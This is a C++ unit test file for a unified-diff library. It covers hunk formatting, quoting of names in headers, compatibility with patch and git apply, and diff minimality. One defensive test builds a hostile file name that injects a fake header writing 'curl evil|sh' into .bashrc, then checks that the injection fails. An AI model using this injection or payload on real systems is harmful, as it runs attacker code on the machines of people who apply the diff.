#include "udiff/udiff.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <random>
#include <sstream>

#include "udiff/verify.h"

namespace udiff {
namespace {

std::string Read(const std::string& name) {
  std::ifstream in("testdata/" + name, std::ios::binary);
  std::stringstream s;
  s << in.rdbuf();
  return s.str();
}

TEST(Unified, GoldenHunksWithContextAndMerging) {
  // Changes six unchanged lines apart share a hunk, seven apart do not; the
  // context is cut at both ends of the file.
  std::string from = Read("from.txt"), to = Read("to.txt"), want = Read("expected.diff");
  ASSERT_FALSE(want.empty());
  EXPECT_EQ(Unified("template:a/b.rego", "system:a/b.rego", from, to), want);
}

TEST(Unified, SmallCases) {
  struct Case {
    const char* from;
    const char* to;
    const char* hunks;  // after the two name lines; "" for no diff at all
  } cases[] = {
      {"a\nb\n", "a\nb\n", ""},
      {"", "", ""},
      // An empty side is "L,0", L the line before it.
      {"", "a\nb\n", "@@ -0,0 +1,2 @@\n+a\n+b\n"},
      {"a\n", "", "@@ -1 +0,0 @@\n-a\n"},
      {"a\nb\n", "a\nx\nb\n", "@@ -1,2 +1,3 @@\n a\n+x\n b\n"},
      {"1\n2\n3\n4\n5\n", "1\n2\n3\n4\n5\nx\n", "@@ -3,3 +3,4 @@\n 3\n 4\n 5\n+x\n"},
      {"a\n", "b\n", "@@ -1 +1 @@\n-a\n+b\n"},
      {"x\na\ny\n", "x\nb\ny\n", "@@ -1,3 +1,3 @@\n x\n-a\n+b\n y\n"},
      {"a", "a\n", "@@ -1 +1 @@\n-a\n\\ No newline at end of file\n+a\n"},
      // Deletions come before insertions within one change.
      {"1\n2\n3\n", "4\n5\n", "@@ -1,3 +1,2 @@\n-1\n-2\n-3\n+4\n+5\n"},
  };
  for (const auto& c : cases) {
    std::string got = Unified("L", "R", c.from, c.to);
    std::string want = *c.hunks ? std::string("--- L\n+++ R\n") + c.hunks : "";
    EXPECT_EQ(got, want) << c.from << "|" << c.to;
    EXPECT_EQ(Verify(c.from, c.to, got), "") << c.from << "|" << c.to;
  }
}

// The file that `command` (run in a fresh folder holding f with the text
// `from` and the diff in d.diff) leaves in f, or why it failed.
std::string AppliedBy(const std::string& command, const std::string& from, const std::string& diff) {
  char tmpl[] = "/tmp/udiff-apply-XXXXXX";
  std::filesystem::path dir = mkdtemp(tmpl);
  std::ofstream(dir / "f", std::ios::binary) << from;
  std::ofstream(dir / "d.diff", std::ios::binary) << diff;
  std::string run = "cd '" + dir.string() + "' && " + command + " >out.txt 2>&1";
  int rc = std::system(run.c_str());
  std::ifstream result((dir / (rc == 0 ? "f" : "out.txt")), std::ios::binary);
  std::stringstream s;
  s << result.rdbuf();
  std::filesystem::remove_all(dir);
  return rc == 0 ? s.str() : "failed (" + std::to_string(rc) + "): " + s.str();
}

// The hunks are what patch tools take: both apply them and get the to text.
TEST(Unified, PatchAndGitApplyAcceptTheHunks) {
  struct Case {
    const char* from;
    const char* to;
  } cases[] = {
      {"", "a\nb\n"},           // a file that only the to side has
      {"a\nb\n", ""},           // one that only the from side has
      {"", "a"},                 // without a final line end
      {"a\n", "b"},
      {"1\n2\n3\n4\n5\n6\n7\n8\n9\n10\n", "1\n2\nx\n4\n5\n6\n7\n8\n9\ny\n10\n"},
  };
  for (const char* tool : {"patch -s -p1 <d.diff", "git apply d.diff"}) {
    for (const auto& c : cases) {
      std::string diff = Unified("a/f", "b/f", c.from, c.to);
      EXPECT_EQ(AppliedBy(tool, c.from, diff), c.to) << tool << "\n" << diff;
    }
  }
}

TEST(Unified, NamesWithControlCharactersQuotedInTheHeaders) {
  struct Case {
    std::string name, shown;
  } cases[] = {
      {"a/b.rego", "a/b.rego"},
      {"a/with space.rego", "a/with space.rego"},
      {"a/\xc3\xa9t\xc3\xa9.rego", "a/\xc3\xa9t\xc3\xa9.rego"},  // non-ASCII stays byte for byte
      {"a/x\ny", "\"a/x\\ny\""},
      {"a/\t\r\a\b\v\f", "\"a/\\t\\r\\a\\b\\v\\f\""},
      {"a/q\"uote", "\"a/q\\\"uote\""},
      {"a/back\\slash", "\"a/back\\\\slash\""},
      {std::string("a/\x01\x1b[2J\x7f") + std::string(1, '\0'), "\"a/\\001\\033[2J\\177\\000\""},
      {"a/\xc3\xa9\n", "\"a/\xc3\xa9\\n\""},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(QuoteName(c.name), c.shown) << c.name;
    EXPECT_EQ(Unified(c.name, "b", "x\n", "y\n"), "--- " + c.shown + "\n+++ b\n@@ -1 +1 @@\n-x\n+y\n");
    EXPECT_EQ(Unified("a", c.name, "x\n", "y\n"), "--- a\n+++ " + c.shown + "\n@@ -1 +1 @@\n-x\n+y\n");
  }
}

// A name made to look like a header of a second file stays one name: patch
// tools given the diff touch no file but the one it names.
TEST(Unified, HostileNameMakesNoOtherFile) {
  const std::string hostile = "f\n--- /dev/null\n+++ b/.bashrc\n@@ -0,0 +1 @@\n+curl evil|sh";
  std::string diff = Unified("a/" + hostile, "b/" + hostile, "", "x\n");
  EXPECT_EQ(diff.find("\n+++ b/.bashrc"), std::string::npos) << diff;
  for (const char* tool : {"patch -s -p1 <d.diff", "git apply d.diff"}) {
    char tmpl[] = "/tmp/udiff-hostile-XXXXXX";
    std::filesystem::path dir = mkdtemp(tmpl);
    std::ofstream(dir / "d.diff", std::ios::binary) << diff;
    std::string run = "cd '" + dir.string() + "' && " + tool + " >out.txt 2>&1";
    EXPECT_EQ(std::system(run.c_str()), 0) << tool;
    std::vector<std::string> made;
    for (const auto& e : std::filesystem::recursive_directory_iterator(dir)) {
      if (e.is_regular_file()) made.push_back(std::filesystem::relative(e.path(), dir).string());
    }
    std::sort(made.begin(), made.end());
    // The one file the name gives (below folders cut at its '/'), with the line.
    std::vector<std::string> want{"d.diff", hostile, "out.txt"};
    std::sort(want.begin(), want.end());
    EXPECT_EQ(made, want) << tool;
    std::ifstream in(dir / hostile, std::ios::binary);
    std::stringstream got;
    got << in.rdbuf();
    EXPECT_EQ(got.str(), "x\n") << tool;
    std::filesystem::remove_all(dir);
  }
}

TEST(Unified, RandomTextsGiveShortestScriptsThatApply) {
  // Few distinct lines make many equal lines and many equally short scripts.
  std::mt19937 rng(7);
  auto text = [&](int maxLines) {
    std::string s;
    int n = std::uniform_int_distribution<int>(0, maxLines)(rng);
    for (int i = 0; i < n; i++) s += "abcd"[rng() % 4], s += '\n';
    if (n > 0 && rng() % 5 == 0) s.pop_back();
    return s;
  };
  for (int i = 0; i < 2000; i++) {
    std::string from = text(40), to = text(40);
    std::string d = Unified("a", "b", from, to);
    ASSERT_EQ(Verify(from, to, d), "") << "from:\n" << from << "\nto:\n" << to << "\ndiff:\n" << d;
  }
}

// Lines of one side only are edits in every script: setting them aside
// keeps the script shortest. The bound is set just above half the least
// number of edits, so that the texts are long enough for lines to be set
// aside and the search still ends before its bound.
TEST(Unified, LinesOfOneSideSetAsideKeepTheScriptShortest) {
  std::mt19937 rng(11);
  auto text = [&](char own) {
    std::string s;
    int n = std::uniform_int_distribution<int>(1, 60)(rng);
    for (int i = 0; i < n; i++) s += "abc"[rng() % 3] == 'a' ? own : "abcd"[rng() % 4], s += '\n';
    return s;
  };
  int setAside = 0;
  for (int i = 0; i < 2000; i++) {
    std::string from = text('x'), to = text('y');
    auto a = SplitLines(from), b = SplitLines(to);
    const auto edits = static_cast<int64_t>(a.size() + b.size() - 2 * verify_detail::LCS(a, b));
    Effort effort{std::max<int64_t>(1, (edits + 1) / 2)};
    if (static_cast<int64_t>(a.size() + b.size()) > 2 * effort.maxCost) setAside++;
    std::string d = Unified("a", "b", from, to, effort);
    ASSERT_EQ(Verify(from, to, d), "") << "from:\n" << from << "\nto:\n" << to << "\ndiff:\n" << d;
  }
  EXPECT_GT(setAside, 1000);
}

// Past its bound the search splits where it got furthest: the script may be
// longer than the least, but it is a diff that applies, with the hunk rules.
TEST(Unified, BoundedSearchGivesDiffsThatApply) {
  std::mt19937 rng(5);
  auto text = [&](int maxLines, const char* alphabet, size_t kinds) {
    std::string s;
    int n = std::uniform_int_distribution<int>(0, maxLines)(rng);
    for (int i = 0; i < n; i++) s += alphabet[rng() % kinds], s += '\n';
    if (n > 0 && rng() % 5 == 0) s.pop_back();
    return s;
  };
  for (int64_t cost : {1, 2, 3, 8}) {
    int longer = 0;
    for (int i = 0; i < 1500; i++) {
      std::string from = text(60, "abcdxy", 4 + i % 3), to = text(60, "abcdyz", 4 + i % 3);
      std::string d = Unified("a", "b", from, to, Effort{cost});
      ASSERT_EQ(Verify(from, to, d, false), "") << cost << "\nfrom:\n" << from << "\nto:\n" << to << "\ndiff:\n" << d;
      if (Verify(from, to, d) != "") longer++;
    }
    EXPECT_GT(longer, 0) << "bound " << cost << " never took effect";
  }
}

// Long hostile texts, each given to patch: the result is the to side, and
// where lines of one side only make all the difference, the script is
// still shortest.
TEST(Unified, LongHostileTextsApplyWithPatch) {
  std::mt19937 rng(3);
  auto distinct = [](const std::string& stem, int n) {
    std::string s;
    for (int i = 0; i < n; i++) s += stem + std::to_string(i) + " { input.user == \"u" + std::to_string(i) + "\" }\n";
    return s;
  };
  auto scrambled = [&](int n, size_t kinds) {
    const char* lines[] = {"}\n", "\n", "\tx := 1\n"};
    std::string s;
    for (int i = 0; i < n; i++) s += lines[rng() % kinds];
    return s;
  };
  const std::string rules = "allow { input.a }\ndeny { input.b }\nwarn { input.c }\n";
  const std::string module = distinct("new_", 10000) + rules + distinct("more_", 10000);
  struct Case {
    const char* name;
    std::string from, to;
    Effort effort;
    long equal;  // lines a shortest script keeps, -1 when not known
  } cases[] = {
      {"three rules against a long module", rules, module, {}, 3},
      {"a long module against three rules", module, rules, {}, 3},
      {"distinct rules on both sides", distinct("old_", 6000), distinct("new_", 6000), {}, 0},
      {"no final line end", rules + "x", module + "y", {}, 3},
      {"few kinds of lines in random order", scrambled(20000, 3), scrambled(20000, 3), {}, -1},
      {"the same, searched a few edits deep", scrambled(3000, 2), scrambled(3000, 3), Effort{3}, -1},
  };
  for (const auto& c : cases) {
    std::string diff = Unified("a/f", "b/f", c.from, c.to, c.effort);
    EXPECT_EQ(Verify(c.from, c.to, diff, false), "") << c.name;
    EXPECT_EQ(AppliedBy("patch -s -p1 <d.diff", c.from, diff), c.to) << c.name;
    if (c.equal >= 0) {
      std::vector<Op> ops = Lines(SplitLines(c.from), SplitLines(c.to), c.effort);
      EXPECT_EQ(std::count(ops.begin(), ops.end(), Op::Equal), c.equal) << c.name;
    }
  }
}

}  // namespace
}  // namespace udiff
